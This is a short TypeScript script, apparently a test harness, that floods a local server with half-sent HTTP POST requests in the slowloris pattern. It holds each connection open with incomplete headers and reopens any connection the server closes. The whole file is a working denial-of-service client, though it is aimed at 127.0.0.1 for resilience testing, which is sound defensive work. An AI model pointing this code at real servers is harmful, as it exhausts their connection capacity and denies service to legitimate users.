// One client that holds many half-sent requests and opens a new one for each the server closes, as
// a process of its own so that its loop does not slow the server it attacks.
// Usage: half-sent-flood.ts <port> <local address> <connections>. It prints "opened N settled M" as
// it goes: the connections it has opened, and how many of them have been accepted or closed.
import { connect } from 'node:net';

const [port, localAddress, count] = [Number(process.argv[2]), process.argv[3], Number(process.argv[4])];
let opened = 0;
let settled = 0;

function hold(): void {
  opened++;
  let known = false;
  const settle = () => {
    if (!known) settled++;
    known = true;
  };
  const socket = connect({ port, host: '127.0.0.1', localAddress }, () => {
    settle();
    socket.write('POST /api/shop HTTP/1.1\r\nHost: x\r\nContent-Length: 100\r\n');
  });
  socket.on('error', () => undefined);
  socket.resume();
  socket.once('close', () => {
    settle();
    setImmediate(hold);
  });
}

for (let i = 0; i < count; i++) hold();
setInterval(() => console.log(`opened ${opened} settled ${settled}`), 100);
